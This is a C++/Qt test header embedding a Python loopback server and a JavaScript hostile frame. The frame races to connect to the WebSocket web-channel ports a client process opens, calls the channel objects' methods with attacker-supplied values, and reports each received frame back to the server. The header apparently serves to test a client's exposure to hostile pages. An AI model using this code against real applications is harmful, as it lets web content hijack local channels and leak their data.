// A hostile web page on a loopback HTTP server of its own, with a sandboxed
// frame inside (an opaque origin, as every page of the client's own scheme
// has), and a local process that watches the system's socket table for the
// loopback ports that the client's process opens after it started, and tells
// the frame. The frame
// races for each port's web channel again and again; once let in it asks
// for the channel's objects, calls what a page calls and reports each frame
// it gets. Its reports are the server's standard output, one line each:
// "polling", "try PORT", "TAKEN PORT", "frame PORT TEXT", "closed PORT".
#pragma once

#include <QProcess>
#include <QStandardPaths>
#include <QString>

namespace HostileFrame {

inline const char *script()
{
    return R"PY(
import http.server, json, os, socketserver, sys, urllib.parse

watched = int(sys.argv[1])

def sockets_of(pid):
    inodes = set()
    folder = '/proc/%d/fd' % pid
    for name in os.listdir(folder):
        try:
            target = os.readlink(os.path.join(folder, name))
        except OSError:
            continue
        if target.startswith('socket:['):
            inodes.add(target[8:-1])
    return inodes

def listening():
    ports = set()
    inodes = sockets_of(watched)
    with open('/proc/net/tcp') as f:
        next(f)
        for line in f:
            fields = line.split()
            address, port = fields[1].split(':')
            if fields[3] == '0A' and address == '0100007F' and fields[9] in inodes:
                ports.add(int(port, 16))
    return ports

before = listening()

ATTACK = r'''
(function () {
    var tried = {};
    function report(text) {
        fetch(HOSTILE + '/report?text=' + encodeURIComponent(text)).catch(function () {});
    }
    function call(socket, objects) {
        for (var name in objects) {
            var methods = objects[name].methods || [];
            for (var i = 0; i < methods.length; ++i) {
                var method = methods[i][0], args = null;
                if (method === 'send')
                    args = ['{ConfigureEvent 0{{idRef "7"}{value "attacker"}}}', {}];
                else if (method === 'SetData')
                    args = ['attacker'];
                else if (method === 'Action')
                    args = ['Zoom'];
                if (args)
                    socket.send(JSON.stringify({type: 6, object: name, method: methods[i][1],
                                                args: args, id: 2}));
            }
        }
        socket.send(JSON.stringify({type: 6, object: Object.keys(objects)[0], method: 0,
                                    args: [], id: 3}));
    }
    function attack(port) {
        report('try ' + port);
        var socket;
        try {
            socket = new WebSocket('ws://127.0.0.1:' + port);
        } catch (e) {
            tried[port] = false;
            return;
        }
        socket.onopen = function () {
            report('TAKEN ' + port);
            socket.send(JSON.stringify({type: 3, id: 1}));
        };
        socket.onmessage = function (message) {
            report('frame ' + port + ' ' + String(message.data).slice(0, 300));
            var parsed = null;
            try { parsed = JSON.parse(message.data); } catch (e) {}
            if (parsed && parsed.type === 10 && parsed.id === 1)
                call(socket, parsed.data);
        };
        socket.onclose = function () {
            report('closed ' + port);
            setTimeout(function () { tried[port] = false; }, 20);
        };
    }
    function poll() {
        fetch(HOSTILE + '/ports').then(function (r) { return r.json(); }).then(function (ports) {
            for (var i = 0; i < ports.length; ++i) {
                if (!tried[ports[i]]) {
                    tried[ports[i]] = true;
                    attack(ports[i]);
                }
            }
        }).catch(function () {}).then(function () { setTimeout(poll, 20); });
    }
    report('polling');
    poll();
})();
'''

class Handler(http.server.BaseHTTPRequestHandler):
    def log_message(self, *args):
        pass

    def answer(self, body, kind):
        data = body.encode()
        self.send_response(200)
        self.send_header('Content-Type', kind)
        self.send_header('Content-Length', str(len(data)))
        self.send_header('Access-Control-Allow-Origin', '*')
        self.send_header('Cache-Control', 'no-store')
        self.end_headers()
        self.wfile.write(data)

    def do_GET(self):
        url = urllib.parse.urlparse(self.path)
        here = 'http://127.0.0.1:%d' % self.server.server_address[1]
        if url.path == '/hostile.html':
            self.answer('<!DOCTYPE html><html><body><h3>An ordinary page</h3>'
                        '<iframe sandbox="allow-scripts" src="/frame.html"></iframe>'
                        '</body></html>', 'text/html')
        elif url.path == '/frame.html':
            self.answer('<!DOCTYPE html><html><body><script>var HOSTILE = "%s";%s</script>'
                        '</body></html>' % (here, ATTACK), 'text/html')
        elif url.path == '/attack.js':
            self.answer('var HOSTILE = "%s";%s' % (here, ATTACK), 'application/javascript')
        elif url.path == '/ports':
            self.answer(json.dumps(sorted(listening() - before)), 'application/json')
        elif url.path == '/report':
            text = urllib.parse.parse_qs(url.query).get('text', [''])[0]
            print(text, flush=True)
            self.answer('', 'text/plain')
        else:
            self.send_error(404)

class Server(socketserver.ThreadingMixIn, http.server.HTTPServer):
    daemon_threads = True

server = Server(('127.0.0.1', 0), Handler)
print('port %d' % server.server_address[1], flush=True)
server.serve_forever()
)PY";
}

// Starts the server, watching the ports of the process with that id; its
// first line names its port.
inline bool start(QProcess &process, qint64 watchedPid)
{
    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
    if (python.isEmpty())
        return false;
    process.start(python, {QStringLiteral("-c"), QString::fromUtf8(script()),
                           QString::number(watchedPid)});
    return process.waitForStarted(10000);
}

// A script that makes the page it runs in the attacker, as a hostile web
// client's own main frame would be.
inline QString attackInPage(quint16 serverPort)
{
    return QStringLiteral("(function () { var s = document.createElement('script'); "
                          "s.src = 'http://127.0.0.1:%1/attack.js'; "
                          "document.head.appendChild(s); })(); 1")
        .arg(serverPort);
}

} // namespace HostileFrame
